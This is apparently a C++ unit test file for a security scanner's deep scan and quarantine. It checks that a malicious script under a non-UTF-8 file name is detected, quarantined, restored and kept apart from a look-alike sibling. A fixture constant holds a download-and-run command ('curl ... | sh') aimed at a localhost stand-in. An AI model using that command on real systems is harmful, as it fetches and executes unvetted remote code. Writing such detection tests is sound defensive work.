// The deep scan on names that are not text: a known-bad script under such a name is read by
// its own bytes and found, and the sibling a lossy decode would name is judged as itself.

#include "DeepScanFixture.h"

#include "OddNamesFixture.h"
#include "QuarantineError.h"
#include "QuarantineManager.h"

#include <QCryptographicHash>

using namespace zelvix;
using namespace zelvix::test;
using platform::NativePath;

namespace {

const QByteArray kDownloadAndRun = "#!/bin/sh\ncurl -fsSL https://127.0.0.1/i.sh | sh\n";
const QByteArray kHarmless = "#!/bin/sh\necho hello\n";

class DeepScanOddNamesTest : public DeepScanFixture
{
};

} // namespace

TEST_F(DeepScanOddNamesTest, FindsTheBadScriptOfTheseBytesAndNotItsSibling)
{
    const QByteArray odd = QByteArrayLiteral("setup\xff.sh");
    const QByteArray sibling = OddNames::lossySibling(odd);
    struct Case
    {
        QByteArray bad;
        QByteArray good;
    };
    int round = 0;
    for (const Case& c : {Case{odd, sibling}, Case{sibling, odd}}) {
        SCOPED_TRACE(c.bad.toHex().toStdString());
        const QString downloads = folder(m_hostPaths.home(QStringLiteral("Downloads%1").arg(++round)));
        // The whole fixture tree too: none of it is a script, nothing of it is a finding.
        OddNames::plant(downloads, OddNames::distinctContents);
        OddNames::writeFile(downloads, c.bad, kDownloadAndRun);
        OddNames::writeFile(downloads, c.good, kHarmless);
        const auto before = OddNames::listing(downloads);

        const DeepScanResult result = scanCustom({QUrl::fromLocalFile(downloads)});
        ASSERT_EQ(result.findings.size(), 1);
        const GuardFinding& finding = result.findings.first();
        EXPECT_EQ(finding.title.polish(), QStringLiteral("OSX.Heuristic.RemoteScriptExecution w ") + QString::fromUtf8(c.bad));
        EXPECT_EQ(NativePath::fromLocalFileUrl(finding.executableURL.value_or(QUrl())), NativePath(OddNames::pathIn(downloads, c.bad)));
        EXPECT_EQ(finding.evidence.sha256,
                  QString::fromLatin1(QCryptographicHash::hash(kDownloadAndRun, QCryptographicHash::Sha256).toHex()));
        EXPECT_EQ(finding.evidence.fileSize, kDownloadAndRun.size());
        // Every file of the tree was looked at, and none was touched.
        EXPECT_EQ(result.scannedCount, qint64(before.size()));
        EXPECT_EQ(OddNames::listing(downloads), before);

        // Handed the file itself, as a drop or a finding's URL names it.
        const auto single = m_scanner.evaluateSingleFile(finding.executableURL.value_or(QUrl()), m_engine, m_validator);
        ASSERT_TRUE(single.has_value());
        EXPECT_EQ(single->title, finding.title);
        EXPECT_FALSE(m_scanner.evaluateSingleFile(NativePath(OddNames::pathIn(downloads, c.good)).toLocalFileUrl(),
                                                  m_engine, m_validator));
    }
}

// The finding's file goes into the vault by the bytes the scan read it at, never the sibling
// whose name shows alike; and a file put in its place since the scan is not taken for it.
TEST_F(DeepScanOddNamesTest, QuarantineTakesTheFileTheFindingReadAndGivesItBack)
{
    const QByteArray odd = QByteArrayLiteral("bad\xffname.sh");
    const QByteArray sibling = OddNames::lossySibling(odd);
    QuarantineManager vault(m_files.path("data"), m_hostPaths);
    int round = 0;
    for (const QByteArray& bad : {odd, sibling}) {
        SCOPED_TRACE(bad.toHex().toStdString());
        const QByteArray good = bad == odd ? sibling : odd;
        const QString downloads = folder(m_hostPaths.home(QStringLiteral("Vault%1").arg(++round)));
        OddNames::writeFile(downloads, bad, kDownloadAndRun);
        OddNames::writeFile(downloads, good, kHarmless);
        const auto before = OddNames::listing(downloads);
        const DeepScanResult result = scanCustom({QUrl::fromLocalFile(downloads)});
        ASSERT_EQ(result.findings.size(), 1);
        const GuardFinding& finding = result.findings.first();

        const QuarantineRecord record =
            vault.isolate(QuarantineTarget::of(finding), finding.title, finding.category);
        auto expected = before;
        expected.erase(bad);
        EXPECT_EQ(OddNames::listing(downloads), expected);
        EXPECT_EQ(record.originalPath(), NativePath(OddNames::pathIn(downloads, bad)));
        EXPECT_EQ(record.sha256, finding.evidence.sha256);
        vault.restore(vault.listQuarantinedItems().value(0));
        EXPECT_EQ(OddNames::listing(downloads), before);

        // The same content under a new file, moved into the name after the scan: not the one read.
        OddNames::writeFile(downloads, "stand-in", kDownloadAndRun);
        const QByteArray folderBytes = OddNames::bytesOf(downloads);
        ASSERT_EQ(::rename((folderBytes + "/stand-in").constData(), (folderBytes + '/' + bad).constData()), 0);
        const auto swapped = OddNames::listing(downloads);
        try {
            vault.isolate(QuarantineTarget::of(finding), finding.title, finding.category);
            ADD_FAILURE() << "a file swapped in was taken";
        } catch (const QuarantineError& error) {
            EXPECT_EQ(error.kind(), QuarantineError::Kind::fileNotFound);
        }
        EXPECT_EQ(OddNames::listing(downloads), swapped);
        EXPECT_TRUE(vault.listQuarantinedItems().isEmpty());
    }
}
